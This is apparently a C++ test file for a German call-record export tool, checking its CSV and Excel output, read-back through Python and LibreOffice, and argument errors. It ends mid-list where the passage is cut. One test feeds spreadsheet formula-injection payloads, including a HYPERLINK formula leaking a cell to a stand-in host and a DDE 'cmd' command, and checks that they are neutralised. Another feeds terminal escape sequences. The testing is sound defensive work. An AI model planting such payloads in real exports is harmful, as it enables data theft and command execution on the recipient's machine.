// The itemized call record leaving the program: the table's rows from call
// records, the table read back by Python's csv module, and "zt48 --bericht"
// run as the real program with no display (its wrong calls, its output to a
// file or a failing standard output, a directory it leaves alone, and a
// recorder running beside it).
#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include <fcntl.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

#include "evnexport.h"
#include "evnkommando.h"
#include "evnxlsx.h"
#include "evntest.h"
#include "guiwarten.h"
#include "zt48file.h"

namespace
{

class EvnKommando : public TempDirTest
{
  protected:
    void SetUp() override
    {
        TempDirTest::SetUp();
        DatenVorbelegen();
        usAktTlnNr = 0;
    }
    // Calls of extensions 11 and 13 in March 1996, one in April.
    void Anrufe()
    {
        EvnAnruf(11, "05.03.96", "14:07", "   0891234567", "    3", "      0,24 DM");
        EvnAnruf(13, "06.03.96", "09:15", "      0301234", "  100", "      9,99 DM");
        EvnAnruf(11, "14.03.96", "23:59", "     08977123", "   12", "      1,10 DM");
        EvnAnruf(13, "01.04.96", "00:00", "   0891234567", "    1", "      0,12 DM");
    }
};

std::vector<std::string> Bericht(std::vector<std::string> aArgs)
{
    aArgs.insert(aArgs.begin(), {ZT48_PROGRAMM, "--bericht"});
    return aArgs;
}

// The names in the working directory with their sizes and times, sorted.
std::vector<std::string> Verzeichnis()
{
    std::vector<std::string> a;
    for (const auto &e : std::filesystem::directory_iterator(".")) {
        struct stat st;
        lstat(e.path().c_str(), &st);
        a.push_back(e.path().filename().string() + " " + std::to_string(st.st_size) + " " +
                    std::to_string(st.st_mtim.tv_sec) + "." + std::to_string(st.st_mtim.tv_nsec));
    }
    std::sort(a.begin(), a.end());
    return a;
}

tDatentyp Ruf(const char *pszTln, const char *pszDatum, const char *pszZeit, const char *pszZiel,
              const char *pszEinheiten, const char *pszBetrag)
{
    tDatentyp t = {};
    std::strcpy(t.TlnNr, pszTln);
    std::strcpy(t.Datum, pszDatum);
    std::strcpy(t.Uhrzeit, pszZeit);
    std::strcpy(t.Ziel, pszZiel);
    std::strcpy(t.Einheiten, pszEinheiten);
    std::strcpy(t.Betrag, pszBetrag);
    return t;
}

// One row per call: the extension's number, the date with its century by
// the extraction's window, no padding, whole units, the amount with a comma
// and no currency; damaged fields as they stand.
// A record longer than a sheet continues on further sheets, each with the
// header, its calls and its sum row, and the sum of all below the last:
// read back with openpyxl, every call is there once, in order, and every
// sum adds up. (Sheets made small here; the format's are 1,048,576 rows.)
class EvnXlsx : public TempDirTest
{
  protected:
    void TearDown() override
    {
        EVNXlsxBlattZeilen(0);
        TempDirTest::TearDown();
    }
};

TEST_F(EvnXlsx, RecordLongerThanASheetContinuesOnFurtherSheets)
{
    DatenVorbelegen();
    const struct {
        size_t cAnrufe;
        int iBlaetter;
    } faelle[] = {{0, 1}, {7, 1}, {8, 2}, {2500, 3}};
    const unsigned long ulZeilen = 10;
    for (const auto &f : faelle) {
        SCOPED_TRACE(f.cAnrufe);
        // 10 rows a sheet: the header, 7 calls, the sum row, and room for the sum of all.
        EVNXlsxBlattZeilen(f.cAnrufe < 100 ? ulZeilen : 1000);
        tEVNAnrufe aAnrufe;
        long long llHundertstel = 0, llEinheiten = 0;
        for (size_t i = 0; i < f.cAnrufe; ++i) {
            char szZiel[32], szEinheiten[32], szBetrag[32];
            std::snprintf(szZiel, sizeof szZiel, "%13zu", 100000 + i);
            std::snprintf(szEinheiten, sizeof szEinheiten, "%5zu", i % 40 + 1);
            std::snprintf(szBetrag, sizeof szBetrag, "%7zu,%02zu DM", (i % 40 + 1) * 12 / 100,
                          (i % 40 + 1) * 12 % 100);
            llEinheiten += static_cast<long long>(i % 40 + 1);
            llHundertstel += static_cast<long long>((i % 40 + 1) * 12);
            aAnrufe.push_back({Ruf("Tln 12", "05.03.96", "14:07", szZiel, szEinheiten, szBetrag), ""});
        }
        std::string sMappe;
        ASSERT_EQ(EVNXlsxMappe(aAnrufe, &sMappe), 0);
        WriteFileBytes("t.xlsx", sMappe);
        const char *pszSkript = R"PY(
import sys, openpyxl
for nur_werte in (False, True):
    wb = openpyxl.load_workbook(sys.argv[1], data_only=nur_werte)
    ziele, einheiten, hundertstel, summen = [], 0, 0, []
    blaetter = [ws for ws in wb.worksheets if ws.title.startswith('Einzelverbindungsnachweis')]
    for ws in blaetter:
        zeilen = list(ws.iter_rows(min_row=2, values_only=True))
        kopf = [c.value for c in ws[1]]
        assert kopf[0] == 'Nebenstelle' and kopf[7] == 'Betrag', kopf
        assert ws.print_title_rows == '$1:$1' and ws.page_setup.orientation == 'landscape'
        letzte = len(zeilen) - (2 if ws is blaetter[-1] and len(blaetter) > 1 else 1)
        for z in zeilen[:letzte]:
            ziele.append(z[4]); einheiten += z[6]; hundertstel += round(z[7] * 100)
        summen.append((ws.title, zeilen[letzte][0], zeilen[letzte][6], zeilen[letzte][7]))
        if ws is blaetter[-1] and len(blaetter) > 1:
            summen.append((ws.title, zeilen[-1][0], zeilen[-1][6], zeilen[-1][7]))
    print(len(blaetter), len(ziele), ziele == [str(100000 + i) for i in range(len(ziele))],
          einheiten, hundertstel)
    for t in summen: print(*t)
)PY";
        WriteFileBytes("lesen.py", pszSkript);
        ASSERT_EQ(std::system("PYTHONIOENCODING=utf-8 /usr/bin/python3 lesen.py t.xlsx > gelesen.txt 2>&1"),
                  0)
            << ReadFileBytes("gelesen.txt");
        const std::string sGelesen = ReadFileBytes("gelesen.txt");
        const std::string sKopf = std::to_string(f.iBlaetter) + " " + std::to_string(f.cAnrufe) + " True " +
                                  std::to_string(llEinheiten) + " " + std::to_string(llHundertstel) + "\n";
        const size_t iFormeln = sGelesen.find(sKopf);
        ASSERT_EQ(iFormeln, 0u) << sGelesen;
        const size_t iWerte = sGelesen.find(sKopf, sKopf.size());
        ASSERT_NE(iWerte, std::string::npos) << sGelesen;
        // The formulas: each sheet's over its own rows; the sum of all over the sheets' sums.
        const std::string sFormeln = sGelesen.substr(sKopf.size(), iWerte - sKopf.size());
        const size_t cJeBlatt = (f.cAnrufe < 100 ? ulZeilen : 1000) - 3;
        std::string sErwartet, sAlleG = "=SUM(", sAlleH = "=SUM(";
        for (int i = 0; i < f.iBlaetter; ++i) {
            std::string sBlatt = "Einzelverbindungsnachweis" + (i > 0 ? " " + std::to_string(i + 1) : "");
            size_t c = std::min(cJeBlatt, f.cAnrufe - i * cJeBlatt);
            std::string sBis = std::to_string(c + 1);
            sErwartet += sBlatt + " Summe =SUBTOTAL(9,G2:G" + sBis + ") =SUBTOTAL(9,H2:H" + sBis + ")\n";
            sAlleG += (i > 0 ? "," : "") + ("'" + sBlatt + "'!G" + std::to_string(c + 2));
            sAlleH += (i > 0 ? "," : "") + ("'" + sBlatt + "'!H" + std::to_string(c + 2));
        }
        if (f.iBlaetter > 1)
            sErwartet += "Einzelverbindungsnachweis " + std::to_string(f.iBlaetter) +
                         " Summe aller Blätter " + sAlleG + ") " + sAlleH + ")\n";
        EXPECT_EQ(sFormeln, sErwartet);
        // The values stored with them.
        std::string sLetzte = sGelesen.substr(sGelesen.rfind('\n', sGelesen.size() - 2) + 1);
        char szBetrag[32];
        std::snprintf(szBetrag, sizeof szBetrag, "%.2f", static_cast<double>(llHundertstel) / 100);
        EXPECT_TRUE(sLetzte.find(" " + std::to_string(llEinheiten) + " ") != std::string::npos) << sLetzte;
        EXPECT_EQ(std::stod(sLetzte.substr(sLetzte.rfind(' ') + 1)), std::stod(szBetrag)) << sLetzte;
    }
}

TEST(EvnCsv, RowsFromCallRecords)
{
    DatenVorbelegen(); // the extensions' names "Tln 11" ...
    struct Fall {
        tDatentyp t;
        const char *pszName;
        const char *pszZeile;
    } faelle[] = {
        {Ruf("Tln 11", "05.03.96", "14:07", "   0891234567", "    3", "      0,24 DM"), "",
         "11;\"05.03.1996\";\"14:07\";\"0891234567\";\"\";3;\"0,24\";\"Tln 11\"\r\n"},
        {Ruf("Tln 18", "31.12.89", "00:00", "         0301", "  100", "   1234,50 DM"), "Zentrale",
         "18;\"31.12.2089\";\"00:00\";\"0301\";\"Zentrale\";100;\"1234,50\";\"Tln 18\"\r\n"},
        {Ruf("Tln 12", "01.01.00", "23:59", "0891234567890", "00012", "     0.05 EUR"), "",
         "12;\"01.01.2000\";\"23:59\";\"0891234567890\";\"\";12;\"0,05\";\"Tln 12\"\r\n"},
        {Ruf("Tln 12", "01.01.00", "23:59", "      110", "   -4", "     -1,20 DM"), "",
         "12;\"01.01.2000\";\"23:59\";\"110\";\"\";0;\"-1,20\";\"Tln 12\"\r\n"},
        // Damaged: a date that is none, an amount of another shape.
        {Ruf("Tln 1x", "1a.03.96", "9:5", "  ", "  x", "  12 DM"), "",
         "\"Tln 1x\";\"1a.03.96\";\"9:5\";\"\";\"\";0;\"0,12\";\"\"\r\n"},
        // Quoting: ";" and quotes in a name; umlauts become UTF-8.
        {Ruf("Tln 13", "06.03.96", "09:15", "      0301234", "    1", "      0,12 DM"),
         "Fa. \"M\x81ller; S\x94hne\"",
         "13;\"06.03.1996\";\"09:15\";\"0301234\";\"Fa. \"\"Müller; Söhne\"\"\";1;\"0,12\";\"Tln 13\"\r\n"},
    };
    for (const Fall &f : faelle) {
        std::string s;
        EVNCsvAnruf(&s, &f.t, f.pszName);
        EXPECT_EQ(s, f.pszZeile);
    }
    std::string s;
    EVNCsvKopf(&s);
    EXPECT_EQ(s, "\xEF\xBB\xBFNebenstelle;Datum;Uhrzeit;Telefonnummer;Name;Einheiten;Betrag;Name der "
                 "Nebenstelle\r\n");
    static const char achText[] = "a\n\nGeb\x81hren\n";
    EXPECT_EQ(EVNTextDatei(achText, sizeof achText - 1), "a\r\n\r\nGebühren\r\n");
}

// Python's csv module reads the table back: the byte-order mark, the
// header, one row per listed call in the report's order, a name with ";"
// and quotes, umlauts through UTF-8, CR LF line ends and nothing else.
TEST_F(EvnKommando, CsvReadsBackWithPython)
{
    Anrufe();
    WriteFileBytes("default.pbk", Cp850("Schulz,Hans,0301234,,\"Ölbau; \"\"Söhne\"\"\",\r\n") +
                                      "Meier,Anna,0891234567,,Buero,\r\n");
    std::strcpy(tSetupDaten.szPbkFileName, "default.pbk");
    ASSERT_EQ(SetupDatenSave("ZT48Cfg.Dat"), 0u);

    tLauf tText = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen"}));
    ASSERT_EQ(tText.iRc, 0) << tText.sFehler;
    size_t ulNach = tText.sAus.find("9,99 DM\n") + 8;
    std::string sName = tText.sAus.substr(ulNach, tText.sAus.find('\n', ulNach) - ulNach);
    ASSERT_NE(sName.find(';'), std::string::npos) << tText.sAus;

    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--csv", "--datei", "t.csv"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(t.sAus, "");
    const char *pszSkript = R"PY(
import csv, sys
raw = open(sys.argv[1], 'rb').read()
print('BOM' if raw.startswith(b'\xef\xbb\xbf') else 'ohne BOM')
print('CRLF' if raw.count(b'\n') == raw.count(b'\r\n') and raw.endswith(b'\r\n') else 'LF')
with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:
    for row in csv.reader(f, delimiter=';'):
        print('|'.join(row) + '#' + str(len(row)))
)PY";
    WriteFileBytes("lesen.py", pszSkript);
    std::string sBefehl = "PYTHONIOENCODING=utf-8 python3 lesen.py t.csv > gelesen.txt";
    ASSERT_EQ(std::system(sBefehl.c_str()), 0);
    std::string sGelesen = ReadFileBytes("gelesen.txt");
    EXPECT_EQ(sGelesen,
              "BOM\n"
              "CRLF\n"
              "Nebenstelle|Datum|Uhrzeit|Telefonnummer|Name|Einheiten|Betrag|Name der Nebenstelle#8\n"
              "11|05.03.1996|14:07|0891234567|Buero Meier Anna|3|0,24|Tln 11#8\n"
              "13|06.03.1996|09:15|0301234|" +
                  sName +
                  "|100|9,99|Tln 13#8\n"
                  "11|14.03.1996|23:59|08977123||12|1,10|Tln 11#8\n");
    EXPECT_NE(sName.find("Ölbau"), std::string::npos) << sName;
    EXPECT_NE(sName.find('"'), std::string::npos) << sName;

    // Without --namen the column stays empty, phone book or not.
    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--csv"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_NE(t.sAus.find("\r\n11;\"05.03.1996\";\"14:07\";\"0891234567\";\"\";3;\"0,24\";\"Tln "
                          "11\"\r\n13;\"06.03.1996\";\"09:15\";\"0301234\";\"\";100;\"9,99\";\"Tln "
                          "13\"\r\n"),
              std::string::npos)
        << t.sAus;
}

// No cell of the table is run as a formula: a text cell that begins with
// = + - @, a tab or a carriage return gets a leading apostrophe, the numeric
// columns stay numbers (a negative amount too), and Python's csv module
// reads every cell back as written.

// The table as LibreOffice Calc imports it with the separators its dialog
// offers ticked (tab, comma and semicolon, the quote as text delimiter,
// UTF-8 as the byte-order mark says): the comma of an amount moves no
// column. Calc, headless in a profile of its own, writes the sheet back
// with tabs.
TEST_F(EvnKommando, CsvKeepsItsColumnsInLibreOfficeCalc)
{
    Anrufe();
    WriteFileBytes("default.pbk", Cp850("Schulz,Hans,0301234,,Bäckerei Müller,\r\n"));
    std::strcpy(tSetupDaten.szPbkFileName, "default.pbk");
    ASSERT_EQ(SetupDatenSave("ZT48Cfg.Dat"), 0u);
    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--csv", "--datei", "t.csv"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;

    const std::string sBefehl = "HOME='" + sDir + "' soffice -env:UserInstallation=file://" + sDir +
                                "/lo --headless --infilter='Text - txt - csv (StarCalc):9/44/59,34,76,1' "
                                "--convert-to 'tsv:Text - txt - csv (StarCalc):9,34,76' --outdir '" +
                                sDir + "/calc' t.csv > soffice.txt 2>&1";
    ASSERT_EQ(std::system(sBefehl.c_str()), 0) << ReadFileBytes("soffice.txt");
    // The rows, each its fields without the empty ones Calc adds at the end.
    std::vector<std::vector<std::string>> aZeilen;
    std::vector<std::string> aFelder(1);
    for (char ch : ReadFileBytes("calc/t.tsv")) {
        if (ch == '\t') {
            aFelder.emplace_back();
        } else if (ch == '\n') {
            while (!aFelder.empty() && aFelder.back().empty())
                aFelder.pop_back();
            aZeilen.push_back(aFelder);
            aFelder.assign(1, "");
        } else if (ch != '\r') {
            aFelder.back() += ch;
        }
    }
    ASSERT_EQ(aZeilen.size(), 4u) << ReadFileBytes("calc/t.tsv");
    for (const auto &aFelder : aZeilen)
        EXPECT_EQ(aFelder.size(), 8u) << ReadFileBytes("calc/t.tsv") << ReadFileBytes("t.csv");
    EXPECT_EQ(aZeilen[0][6], "Betrag");
    const struct {
        size_t iZeile;
        const char *pszName, *pszEinheiten, *pszBetrag, *pszNebenstelle;
    } erwartet[] = {{1, "", "3", "0,24", "Tln 11"},
                    {2, "Bäckerei Müller Schulz Hans", "100", "9,99", "Tln 13"},
                    {3, "", "12", "1,10", "Tln 11"}};
    for (const auto &e : erwartet) {
        if (aZeilen[e.iZeile].size() != 8u)
            continue;
        EXPECT_EQ(aZeilen[e.iZeile][4], e.pszName);
        EXPECT_EQ(aZeilen[e.iZeile][5], e.pszEinheiten);
        EXPECT_EQ(aZeilen[e.iZeile][6], e.pszBetrag);
        EXPECT_EQ(aZeilen[e.iZeile][7], e.pszNebenstelle);
    }
}
TEST_F(EvnKommando, CsvCellIsNeverAFormula)
{
    struct Fall {
        const char *pszTln, *pszZiel, *pszBetrag, *pszName;
        std::vector<std::string> aZellen; // as the csv module reads them
    } faelle[] = {
        {"Tln 11",
         "   0891234567",
         "      0,24 DM",
         "=HYPERLINK(\"http://x.example/?\"&A1)",
         {"11", "05.03.1996", "14:07", "0891234567", "'=HYPERLINK(\"http://x.example/?\"&A1)", "3", "0,24"}},
        {"Tln 11",
         "   0891234567",
         "      0,24 DM",
         "+cmd|' /C calc'!A0",
         {"11", "05.03.1996", "14:07", "0891234567", "'+cmd|' /C calc'!A0", "3", "0,24"}},
        {"Tln 11",
         "   0891234567",
         "      0,24 DM",
         "-2+3",
         {"11", "05.03.1996", "14:07", "0891234567", "'-2+3", "3", "0,24"}},
        {"Tln 11",
         "   0891234567",
         "      0,24 DM",
         "@SUM(1+1)",
         {"11", "05.03.1996", "14:07", "0891234567", "'@SUM(1+1)", "3", "0,24"}},
        {"Tln 11",
         "   0891234567",
         "      0,24 DM",
         "\t=1+1",
         {"11", "05.03.1996", "14:07", "0891234567", "'\t=1+1", "3", "0,24"}},
        {"Tln 11",
         "   0891234567",
         "      0,24 DM",
         "\r=1+1",
         {"11", "05.03.1996", "14:07", "0891234567", "'\r=1+1", "3", "0,24"}},
        // From the serial line: a destination and an extension text.
        {"Tln 11",
         "  +4989123456",
         "      0,24 DM",
         "",
         {"11", "05.03.1996", "14:07", "'+4989123456", "", "3", "0,24"}},
        {"@A1 x ",
         "  =HYPERLINK(",
         "      0,24 DM",
         "",
         {"'@A1 x", "05.03.1996", "14:07", "'=HYPERLINK(", "", "3", "0,24"}},
        // A negative amount and escape sequences.
        {"Tln 12",
         "         0301",
         "     -0,12 DM",
         "Fa.\x1b[31m rot",
         {"12", "05.03.1996", "14:07", "0301", "Fa.?[31m rot", "3", "-0,12"}},
        {"Tln 12",
         "         0301",
         "    -12,34 DM",
         "",
         {"12", "05.03.1996", "14:07", "0301", "", "3", "-12,34"}},
    };
    std::string sCsv;
    EVNCsvKopf(&sCsv);
    std::string sErwartet =
        "Nebenstelle|Datum|Uhrzeit|Telefonnummer|Name|Einheiten|Betrag|Name der Nebenstelle#8\n";
    // The extension's name from the setup is a text cell as well.
    std::strcpy(tSetupDaten.BezTln[1], "=1+1");
    for (const Fall &f : faelle) {
        tDatentyp t = Ruf(f.pszTln, "05.03.96", "14:07", f.pszZiel, "    3", f.pszBetrag);
        EVNCsvAnruf(&sCsv, &t, f.pszName);
        std::string sZeile;
        for (const std::string &sZelle : f.aZellen)
            sZeile += (sZeile.empty() ? "" : "|") + sZelle;
        const std::string sTln = f.pszTln;
        sErwartet += sZeile + "|" + (sTln == "Tln 11" ? "Tln 11" : sTln == "Tln 12" ? "'=1+1" : "") + "#8\n";
    }
    WriteFileBytes("t.csv", sCsv);
    WriteFileBytes("lesen.py", "import csv, sys\n"
                               "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                               "    for row in csv.reader(f, delimiter=';'):\n"
                               "        sys.stdout.write('|'.join(row) + '#' + str(len(row)) + '\\n')\n");
    ASSERT_EQ(std::system("python3 lesen.py t.csv > gelesen.txt"), 0);
    EXPECT_EQ(ReadFileBytes("gelesen.txt"), sErwartet);
}

// The text the program prints never carries a control character from the
// phone book or the serial line to the terminal: they show as '?'.
TEST_F(EvnKommando, TextShowsControlCharactersVisibly)
{
    EvnAnruf(11, "05.03.96", "14:07", "089\x1b]0;x\x07   ", "    3", "      0,24 DM");
    WriteFileBytes("default.pbk", "\x1b[2J\x1b[31mRot,Anna,0891234567,,,\r\n");
    std::strcpy(tSetupDaten.szPbkFileName, "default.pbk");
    std::memcpy(tSetupDaten.BezTln[0], "Chef\x1b[5m", 9);
    ASSERT_EQ(SetupDatenSave("ZT48Cfg.Dat"), 0u);
    EvnAnruf(11, "06.03.96", "14:07", "   0891234567", "    3", "      0,24 DM");
    for (const char *pszTln : {"alle", "11"}) {
        SCOPED_TRACE(pszTln);
        tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--nebenstelle", pszTln}));
        ASSERT_EQ(t.iRc, 0) << t.sFehler;
        for (char ch : t.sAus)
            EXPECT_FALSE(static_cast<unsigned char>(ch) < 0x20 && ch != '\n') << static_cast<int>(ch);
        EXPECT_NE(t.sAus.find("089?]0;x?   "), std::string::npos) << t.sAus;
        EXPECT_NE(t.sAus.find("?[2J?[31mRot"), std::string::npos) << t.sAus;
    }
    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--nebenstelle", "11"}));
    EXPECT_NE(t.sAus.find("Bezeichnung: Chef?[5m\n"), std::string::npos) << t.sAus;
    // The table on a terminal as well.
    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--csv"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(t.sAus.find('\x1b'), std::string::npos) << t.sAus;
    EXPECT_NE(t.sAus.find(";\"089?]0;x?\";"), std::string::npos) << t.sAus;
}

// The workbook read back by openpyxl: typed cells (the number as text with
// its leading zero, a real date and time, whole units, amounts with two
// decimals), umlauts, the extension's name, the frozen header with its
// filter, columns as wide as their content, the sums below over the rows the
// filter shows, and the print settings (landscape A4 one page wide, the
// header on every page, file name and page in the footer).
TEST_F(EvnKommando, WorkbookReadsBackWithOpenpyxl)
{
    Anrufe();
    WriteFileBytes("default.pbk", Cp850("Schröder,Jörg,0891234567,,Hotline Süd,\r\n"));
    std::strcpy(tSetupDaten.szPbkFileName, "default.pbk");
    std::strcpy(tSetupDaten.BezTln[2], Cp850("Büro Maß").c_str());
    ASSERT_EQ(SetupDatenSave("ZT48Cfg.Dat"), 0u);

    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--xlsx", "--datei", "t.xlsx"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(t.sAus, "");
    const char *pszSkript = R"PY(
import sys, datetime, openpyxl
def gezeigt(v):
    if isinstance(v, datetime.datetime): return v.strftime('%d.%m.%Y')
    if isinstance(v, datetime.time): return v.strftime('%H:%M')
    if isinstance(v, float): return '%.2f' % v
    return str(v)
for nur_werte in (False, True):
    wb = openpyxl.load_workbook(sys.argv[1], data_only=nur_werte)
    ws = wb.active
    print(ws.title, ws.freeze_panes, ws.auto_filter.ref)
    for row in ws.iter_rows(min_row=2):
        print('|'.join('-' if c.value is None else
                       '%s:%s:%s' % (type(c.value).__name__, gezeigt(c.value), c.number_format) for c in row))
    if not nur_werte:
        print('|'.join(str(c.value) for c in ws[1]))
        # One page wide (1, the format's default, is left out), as long as it takes.
        print(ws.page_setup.orientation, ws.page_setup.paperSize, ws.sheet_properties.pageSetUpPr.fitToPage,
              ws.page_setup.fitToWidth or 1, ws.page_setup.fitToHeight, ws.print_title_rows,
              ws.oddFooter.left.text, ws.oddFooter.right.text)
        for k in 'ABCDEFGH':
            breit = max(len(gezeigt(c.value)) for c in ws[k] if c.value is not None and
                        not str(c.value).startswith('='))
            w = ws.column_dimensions[k].width
            if not breit <= w <= breit + 6: print('Spalte', k, 'Breite', w, 'Inhalt', breit)
)PY";
    WriteFileBytes("lesen.py", pszSkript);
    ASSERT_EQ(std::system("PYTHONIOENCODING=utf-8 /usr/bin/python3 lesen.py t.xlsx > gelesen.txt 2>&1"), 0)
        << ReadFileBytes("gelesen.txt");
    const std::string sZeilen =
        "int:11:General|str:Tln 11:General|datetime:05.03.1996:dd.mm.yyyy|time:14:07:hh:mm|str:0891234567:@|"
        "str:Hotline Süd Schröder Jörg:General|int:3:General|float:0.24:0.00\n"
        "int:13:General|str:Büro Maß:General|datetime:06.03.1996:dd.mm.yyyy|time:09:15:hh:mm|str:0301234:@|-|"
        "int:100:General|float:9.99:0.00\n"
        "int:11:General|str:Tln 11:General|datetime:14.03.1996:dd.mm.yyyy|time:23:59:hh:mm|str:08977123:@|-|"
        "int:12:General|float:1.10:0.00\n";
    EXPECT_EQ(ReadFileBytes("gelesen.txt"),
              "Einzelverbindungsnachweis A2 A1:H4\n" + sZeilen +
                  "str:Summe:General|-|-|-|-|-|str:=SUBTOTAL(9,G2:G4):General|str:=SUBTOTAL(9,H2:H4):0.00\n"
                  "Nebenstelle|Name der Nebenstelle|Datum|Uhrzeit|Telefonnummer|Name|Einheiten|Betrag\n"
                  "landscape 9 True 1 0 $1:$1 &F Seite &P von &N\n"
                  "Einzelverbindungsnachweis A2 A1:H4\n" +
                  sZeilen + "str:Summe:General|-|-|-|-|-|int:115:General|float:11.33:0.00\n");

    // The workbook's bytes on the standard output, too.
    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--namen", "--xlsx"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(t.sAus.rfind("PK\x03\x04", 0), 0u);
    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--csv", "--xlsx"}));
    EXPECT_EQ(t.iRc, EVNK_AUFRUF);

    // Where the workbook cannot be made, it says so, and no file is left.
    const char *pszTmp = std::getenv("TMPDIR");
    const std::string sTmpVorher = pszTmp != nullptr ? pszTmp : "";
    setenv("TMPDIR", (sDir + "/fehlt").c_str(), 1);
    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--xlsx", "--datei", "neu.xlsx"}));
    if (pszTmp != nullptr)
        setenv("TMPDIR", sTmpVorher.c_str(), 1);
    else
        unsetenv("TMPDIR");
    EXPECT_EQ(t.iRc, EVNK_AUSGABE);
    EXPECT_EQ(t.sFehler, "zt48: Arbeitsmappe nicht erstellt: Verzeichnis nicht vorhanden\n");
    EXPECT_FALSE(FileExists("neu.xlsx"));
}

// The table lists what the report lists: the same filter, every call of
// the range (more than the old list's 499), in log order, and no sum row.
TEST_F(EvnKommando, CsvHasTheReportsCallsOnly)
{
    for (int i = 0; i < 520; ++i) {
        char szZiel[16];
        std::snprintf(szZiel, sizeof szZiel, "%13d", (i % 2 ? 30100000 : 89100000) + i);
        EvnAnruf(16, "10.03.96", "12:00", szZiel, "    1", "      0,01 DM");
    }
    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--csv"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(std::count(t.sAus.begin(), t.sAus.end(), '\n'), 1 + 520);
    EXPECT_NE(t.sAus.find("16;\"10.03.1996\";\"12:00\";\"30100497\";\"\";1;\"0,01\";\"Tln 16\"\r\n"),
              std::string::npos);
    EXPECT_NE(t.sAus.find("16;\"10.03.1996\";\"12:00\";\"89100498\";\"\";1;\"0,01\";\"Tln 16\"\r\n"),
              std::string::npos);
    EXPECT_NE(t.sAus.find("16;\"10.03.1996\";\"12:00\";\"30100519\";\"\";1;\"0,01\";\"Tln 16\"\r\n"),
              std::string::npos);
    EXPECT_EQ(t.sAus.find("Summe"), std::string::npos);

    // The text lists the same calls and sums over all of them.
    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(std::count(t.sAus.begin(), t.sAus.end(), '\n'), 4 + 520 + 3);
    EXPECT_NE(t.sAus.find("\nSumme der Einheiten: 520\nSumme der Gebühren : 5.20 DM\n"), std::string::npos)
        << t.sAus.substr(t.sAus.size() - 80);

    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--csv", "--ziel", "891", "--nebenstelle", "16"}));
    ASSERT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(std::count(t.sAus.begin(), t.sAus.end(), '\n'), 1 + 260);
    EXPECT_EQ(t.sAus.find(";301"), std::string::npos);
    size_t ulErste = t.sAus.find("\r\n") + 2;
    EXPECT_EQ(t.sAus.substr(ulErste, t.sAus.find("\r\n", ulErste) - ulErste),
              "16;\"10.03.1996\";\"12:00\";\"89100000\";\"\";1;\"0,01\";\"Tln 16\"");
}

// Wrong calls: exit code 2, what is wrong on the error output, nothing on
// the standard output; --hilfe prints the call with every exit code.
TEST_F(EvnKommando, WrongCallsSayWhatIsWrong)
{
    Anrufe();
    struct Fall {
        std::vector<std::string> aArgs;
        const char *pszMeldung;
    } faelle[] = {
        {{}, "Anfangs- und Enddatum fehlen"},
        {{"1.3.1996"}, "Enddatum fehlt"},
        {{"1.3.1996", "15.3.1996", "16.3.1996"}, "Zu viele Angaben: 16.3.1996"},
        {{"32.3.1996", "15.3.1996"}, "Anfangsdatum ungültig: 32.3.1996"},
        {{"1.3.1996", "15.13.1996"}, "Enddatum ungültig: 15.13.1996"},
        {{"1.3.1994", "15.3.1996"}, "Anfangsdatum ungültig: 1.3.1994 (nur die Jahre 1995 bis 2089)"},
        {{"1.3.1996", "1.1.2090"}, "Enddatum ungültig: 1.1.2090 (nur die Jahre 1995 bis 2089)"},
        {{"31.2.1996", "15.3.1996"}, "Anfangsdatum ungültig: 31.2.1996 gibt es nicht"},
        {{"1.2.1997", "29.2.1997"}, "Enddatum ungültig: 29.2.1997 gibt es nicht"},
        {{"1.4.1996", "31.4.1996"}, "Enddatum ungültig: 31.4.1996 gibt es nicht"},
        {{"0.4.1996", "30.4.1996"}, "Anfangsdatum ungültig: 0.4.1996 gibt es nicht"},
        {{"1.3.96", "15.3.1996"}, "Anfangsdatum ungültig: 1.3.96"},
        {{"1.3.1996", "15-3-1996"}, "Enddatum ungültig: 15-3-1996"},
        {{"1.3.1996", "15.3.1996", "--nebenstelle", "19"}, "Nebenstelle ungültig: 19"},
        {{"1.3.1996", "15.3.1996", "--nebenstelle", "10"}, "Nebenstelle ungültig: 10"},
        {{"1.3.1996", "15.3.1996", "--nebenstelle"}, "Wert fehlt zu --nebenstelle"},
        {{"1.3.1996", "15.3.1996", "--ziel", "01234567890123456789"}, "Ziel ungültig: 01234567890123456789"},
        {{"1.3.1996", "15.3.1996", "--ziel", "€"}, "Ziel ungültig"},
        {{"1.3.1996", "15.3.1996", "--ziel", "08a9"}, "Ziel ungültig: 08a9 (nur Ziffern, höchstens 19)"},
        {{"1.3.1996", "15.3.1996", "--ziel", " 089"}, "Ziel ungültig:  089 (nur Ziffern"},
        {{"1.3.1996", "15.3.1996", "--datei", ""}, "Dateiname fehlt zu --datei"},
